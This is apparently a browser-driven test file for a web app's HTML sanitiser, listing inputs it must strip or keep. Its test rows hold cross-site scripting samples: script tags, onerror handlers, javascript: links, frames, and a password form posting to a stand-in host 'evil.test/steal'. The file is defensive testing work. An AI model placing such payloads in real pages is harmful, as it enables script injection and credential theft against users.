// The app's one sanitiser, in the browser's own parser: what it drops and what it keeps.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { browserAvailable, top, useHarness } from './harness'

describe.runIf(browserAvailable)('the sanitiser of shown HTML', () => {
  const h = useHarness()
  let page: Page

  // Opens the test page on the first call and keeps it for the later ones, so the cases share one
  // signed-in page. The wait for 'ready' comes before __cleanHtml is first called.
  async function clean(html: string): Promise<string> {
    if (!page) {
      page = (await h.signedInPage('dealer1', '/#/pages/__test__/sanitize')).page
      await top(page).getByText('ready').waitFor()
    }
    // The HTML travels as an argument, so it reaches the page as a plain string and quotes or tags
    // in it cannot break the script.
    return page.evaluate((value) => (window as unknown as { __cleanHtml: (html: string) => string }).__cleanHtml(value), html)
  }

  // Rows hold a name, the input and the exact string expected back. A script or style element goes
  // with its content, while form controls lose their tags and leave their text: 't' from the text
  // box and 'o' from the option make 'to'.
  it.each([
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event handler', '<img src="https://f.test/a.png" onerror="alert(1)">', '<img src="https://f.test/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data: picture', '<img src="data:image/svg+xml,x">', '<img>'],
    ['a form posting to another site, with its controls', '<form action="https://evil.test/steal" method="post"><input name="pw"><button formaction="https://evil.test">OK</button></form>', 'OK'],
    // their text stays, as text
    ['a text box and a list box', '<textarea>t</textarea><select><option>o</option></select>', 'to'],
    ['frames and embedded objects', '<iframe src="https://evil.test"></iframe><object data="https://evil.test/x"></object><embed src="https://evil.test/y">', ''],
    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['an inline style but its colour', '<p style="position:fixed;top:0;color:#e60000;background:url(https://evil.test/x)">a</p>', '<p style="color:#e60000">a</p>'],
    ['a colourless inline style', '<span style="position:fixed;inset:0">a</span>', '<span>a</span>'],
  ])('drops %s', async (_case, html, shown) => {
    expect(await clean(html)).toBe(shown)
  })

  it.each([
    ['the editor’s formatting', '<p class="ql-align-center"><strong>粗</strong><em>斜</em><u>下</u></p><ol><li>一</li></ol>'],
    ['an http(s) picture and a relative one', '<img src="https://f.test/a.png"><img src="/upload/b.png">'],
    ['the editor’s colours', '<span style="color: rgb(230, 0, 0); background-color: #ffff00">红</span>'],
  ])('keeps %s', async (_case, html) => {
    // The expected side has the space after a semicolon set to exactly one, so the spacing between
    // style declarations in a row does not matter.
    expect(await clean(html)).toBe(html.replace(/;\s*/g, '; '))
  })

  // The input has neither target nor rel, so both must come from the sanitiser. With noopener the
  // opened page gets no window.opener, and noreferrer keeps the Referer header back.
  it('opens a link outside the app, with no hold on the app', async () => {
    expect(await clean('<a href="https://example.test/x">x</a>')).toBe('<a href="https://example.test/x" target="_blank" rel="noopener noreferrer">x</a>')
  })
})
